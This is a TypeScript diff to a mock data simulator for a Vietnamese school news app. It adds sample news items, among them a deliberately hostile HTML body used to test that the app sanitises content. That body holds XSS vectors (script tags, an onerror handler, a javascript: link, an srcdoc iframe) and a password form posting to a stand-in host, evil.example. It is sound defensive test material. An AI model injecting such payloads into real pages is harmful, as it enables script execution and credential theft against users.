@@ -172,6 +172,8 @@ interface NewsTemplate {
   body: (p: PupilK3Response) => string;
   sender: (p: PupilK3Response) => string;
   file?: string;
+  /** Attachments served by the simulator's own file path (`fileBase`). */
+  served?: readonly string[];
   read: boolean;
 }
 
@@ -195,6 +197,59 @@ const OLDER_NEWS: readonly NewsTemplate[] = OLDER_TOPICS.map(([type, title, read
   sender: (p) => (type === 4 ? 'Giáo viên chủ nhiệm' : p.school_name),
   read,
 }));
+
+// The news list's own samples: the fifth sender kind (a teacher), rich HTML (pictures, a table, an
+// embedded video, links) with a slow and a cut-off attachment, and what a careless or hostile sender
+// could send, which the app must show as text and run none of.
+const SAMPLE_NEWS: readonly NewsTemplate[] = [
+  {
+    type: 5,
+    daysAgo: 40,
+    time: [14, 20],
+    title: 'Giáo viên bộ môn gửi tài liệu ôn tập',
+    body: (p) =>
+      `<p>Cô gửi quý phụ huynh em <b>${p.full_name}</b> tài liệu ôn tập của lớp ${p.class_name}.</p>` +
+      '<p><img src="https://files.kelm3.example.vn/news/pictures/on-tap.jpg" alt="Buổi ôn tập"></p>' +
+      '<table><tr><th>Buổi</th><th>Nội dung</th></tr><tr><td>Thứ Hai</td><td>Đại số</td></tr><tr><td>Thứ Tư</td><td>Hình học</td></tr></table>' +
+      '<p>Video bài giảng: <iframe src="https://www.youtube.com/embed/oriva-demo" width="320" height="180" allowfullscreen></iframe></p>' +
+      '<p>Xem thêm tại <a href="https://truong.kelm.example/on-tap">trang ôn tập</a> hoặc gọi <a href="tel:02438221234">02438221234</a>.</p>',
+    sender: () => 'Cô Trần Thu Trang',
+    served: ['Huong_dan_su_dung_Oriva.pdf', 'tai-lieu/Huong_dan_on_tap.docx', 'Cac_khoan_thu.pdf'],
+    read: true,
+  },
+  {
+    type: 1,
+    daysAgo: 44,
+    time: [13, 0],
+    title: 'Bản tin kiểm tra nội dung',
+    body: () =>
+      '<p id="hostile-text">Nội dung kiểm tra an toàn.</p><script>window.__pwned = 1</script>' +
+      '<img src="x" onerror="window.__pwned = 2"><a href="javascript:window.__pwned = 3">liên kết</a>' +
+      '<form action="https://evil.example/"><input name="mat_khau"><button>Gửi</button></form>' +
+      '<style>body { display: none }</style><iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>' +
+      '<iframe src="http://video.example/embed"></iframe><svg><script>window.__pwned = 6</script></svg>',
+    sender: () => 'Ban quản trị hệ thống',
+    read: true,
+  },
+  {
+    type: 3,
+    daysAgo: 48,
+    time: [10, 0],
+    title: 'Phòng Giáo dục thông báo lịch thi học sinh giỏi',
+    body: () => '<p>Phòng Giáo dục và Đào tạo thông báo lịch thi học sinh giỏi cấp quận.</p>',
+    sender: () => 'Phòng Giáo dục và Đào tạo',
+    read: true,
+  },
+  {
+    type: 5,
+    daysAgo: 52,
+    time: [18, 15],
+    title: 'Nhận xét của giáo viên bộ môn Tiếng Anh',
+    body: (p) => `<p>Em ${p.full_name} tham gia tích cực các hoạt động nói tiếng Anh.</p>`,
+    sender: () => 'Thầy Nguyễn Minh Quân',
+    read: true,
+  },
+];
 
 // Sender kinds: 1 the board (A), 2 the school (S), 3 the parents' association (P), 4 the class
 // teacher (T).
@@ -248,13 +303,16 @@ const NEWS: readonly NewsTemplate[] = [
     read: false,
   },
   ...OLDER_NEWS,
+  ...SAMPLE_NEWS,
 ];
 
 /** The newest news items the home shows. */
 const LATEST_COUNT = 5;
 
-/** Every news item of a pupil's class, newest first (the news pages). */
-export function newsK3(p: PupilK3Response, today: Date): NotiItemK3[] {
+export const DEFAULT_FILE_BASE_K3 = 'https://files.kelm3.example.vn';
+
+/** Every news item of a pupil's class, newest first (the news pages); `fileBase` serves the samples. */
+export function newsK3(p: PupilK3Response, today: Date, fileBase = DEFAULT_FILE_BASE_K3): NotiItemK3[] {
   return NEWS.map((t, i) => {
     const day = subDays(today, t.daysAgo);
     day.setHours(t.time[0], t.time[1], 0, 0);
@@ -268,7 +326,11 @@ export function newsK3(p: PupilK3Response, today: Date): NotiItemK3[] {
             file_size: '184 KB',
           },
         ]
-      : [];
+      : (t.served ?? []).map((name) => ({
+          file_name: name,
+          file_url: `${fileBase}/files/news/${id}/${name.split('/').map(encodeURIComponent).join('/')}`,
+          file_size: '',
+        }));
     return {
       id,
       type: t.type,
